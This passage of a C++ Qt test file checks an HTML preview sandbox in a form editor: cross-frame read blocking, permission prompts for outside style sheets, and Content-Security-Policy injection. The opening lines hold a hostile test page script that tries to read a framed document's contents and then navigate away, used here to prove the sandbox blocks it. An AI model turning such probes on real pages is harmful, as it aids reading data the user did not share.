            "  var read = ''; try { read = frames[0].document.documentElement.textContent; } catch (e) {}"
            "  document.title = 'read:' + (read.indexOf('4711') >= 0 ? 'yes' : 'no')"
            "    + ':styled:' + getComputedStyle(document.body).color;"
            "  location.href = 'eigen.css';"
            "}, 500); });</script></body></html>");
        std::unique_ptr<QWebEngineView> view(sandbox.newView());
        view->load(PreviewSandbox::previewUrl(QStringLiteral("lesen.html")));
        QTRY_VERIFY_WITH_TIMEOUT(title(view.get()).startsWith(QLatin1String("read:")), test::PageLoadTimeout);
        // The style sheet still styles the page.
        QCOMPARE(title(view.get()), QStringLiteral("read:no:styled:rgb(255, 0, 0)"));
        QTest::qWait(1000);
        QCOMPARE(view->url().fileName(), QStringLiteral("lesen.html"));
    }

    // A style sheet the project names outside its own folder reaches the
    // preview only once the user agrees or chose it here; one in the
    // project's folder goes without asking; the copies go when another
    // project comes.
    void styleSheetOutsideTheProjectIsAskedFor_data()
    {
        QTest::addColumn<bool>("outside");
        QTest::addColumn<QString>("how"); // "yes", "no", "chosen"
        QTest::addColumn<bool>("asked");
        QTest::addColumn<bool>("copied");
        QTest::newRow("in the project's folder") << false << "" << false << true;
        QTest::newRow("outside, agreed") << true << "yes" << true << true;
        QTest::newRow("outside, declined") << true << "no" << true << false;
        QTest::newRow("outside, chosen here") << true << "chosen" << false << true;
    }
    void styleSheetOutsideTheProjectIsAskedFor()
    {
        QFETCH(bool, outside);
        QFETCH(QString, how);
        QFETCH(bool, asked);
        QFETCH(bool, copied);
        QVERIFY(QDir(home->path()).mkpath(QStringLiteral("anderswo")));
        const QString css
            = home->filePath(outside ? QStringLiteral("anderswo/fremd.css") : QStringLiteral("fremd.css"));
        QVERIFY(writeTextLines(css, {QStringLiteral("body { color: red; }")}));
        const QString project = writeProject(QStringLiteral("stil.qvt"), [&](FormDocument &doc) {
            doc.settings.setNumber(Setting::rad_use_css_type, 2);
            if (how != QLatin1String("chosen"))
                doc.settings.setText(Setting::ed_ext_css_path, css);
        });
        if (how == QLatin1String("yes"))
            dialogs.answers = {QMessageBox::Yes};
        else if (how == QLatin1String("no"))
            dialogs.answers = {QMessageBox::No};
        start(project);
        if (how == QLatin1String("chosen")) {
            dialogs.openFiles = {css};
            control<QAbstractButton>("btn_open_css_file")->click();
        }
        const QString copy = folders.preview + QStringLiteral("fremd.css");
        pages()->setCurrentIndex(MainWindow::Preview);
        window->regeneration().refreshPreview();
        window->regeneration().refreshPreview();
        int questions = 0;
        for (const auto &m : dialogs.messages)
            questions += m.icon == QMessageBox::Question && m.text.contains(QDir::toNativeSeparators(css));
        QCOMPARE(questions, asked ? 1 : 0);
        QCOMPARE(QFileInfo::exists(copy), copied);

        // Another project: no copy is left for its page to read.
        window->newDocument();
        QVERIFY(!QFileInfo::exists(copy));
    }

    // The page the user's own browser opens carries the sandbox's policy.
    void pageForTheUsersBrowserCarriesThePolicy()
    {
        start(hostileProject());
        control<QRadioButton>("rad_preview_bro")->click();
        pages()->setCurrentIndex(MainWindow::Preview);
        QTRY_VERIFY_WITH_TIMEOUT(!opened.isEmpty(), test::PageLoadTimeout);
        QCOMPARE(opened.constLast().toLocalFile(), window->regeneration().previewFile());
        const QByteArray page = test::fileBytes(window->regeneration().previewFile());
        QVERIFY(page.contains("<meta http-equiv=\"Content-Security-Policy\" content=\""
                              + PreviewSandbox::securityPolicy() + "\">"));
        QCOMPARE(page.count("Content-Security-Policy"), 1);
    }

    // The policy goes after a document type, so the page keeps its mode.
    void policyKeepsTheDocumentType()
    {
        const QByteArray withDoctype = PreviewSandbox::withPolicy("<!DOCTYPE html>\r\n<html><head>");
        QVERIFY(withDoctype.startsWith("<!DOCTYPE html><meta http-equiv=\"Content-Security-Policy\""));
        QVERIFY(PreviewSandbox::withPolicy("<html>").startsWith("<meta http-equiv=\"Content-Security-Policy\""));
        QVERIFY(PreviewSandbox::securityPolicy().contains("connect-src 'none'"));
    }

    // A page bigger than a written-in page may be shows in full.
    void largePageShows()
    {
        const QString project = writeProject(QStringLiteral("gross.qvt"), [&](FormDocument &doc) {
            doc.settings.setFlag(Setting::chk_own_body_start, true);
            QStringList block;
            for (int i = 0; i < 45000; ++i)
                block << QStringLiteral("<p>Zeile %1 mit etwas Text, damit die Seite gross wird.</p>").arg(i);
            block << QStringLiteral("<p id=\"ende\">Ende</p>");
            doc.settings.setLines(Setting::mem_bef_form, block);
        });
        start(project);
        control<QCheckBox>("chk_error_page")->click();
        pages()->setCurrentIndex(MainWindow::Preview);
        auto *view = previewView("WebBrowser1");
        auto found = [&] {
            auto answer = std::make_shared<std::optional<bool>>();
            view->page()->runJavaScript(QStringLiteral("!!document.getElementById('ende')"),
                                        [answer](const QVariant &v) { *answer = v.toBool(); });
            return QTest::qWaitFor([&] { return answer->has_value(); }, 5000) && answer->value_or(false);
        };
        QTRY_VERIFY_WITH_TIMEOUT(found(), 30000);
        QVERIFY(QFileInfo(window->regeneration().previewFile()).size() > 2 * 1024 * 1024);
    }
};

QUORVANT_GUI_TEST_MAIN(TestPreviewSandbox)
#include "tst_previewsandbox.moc"
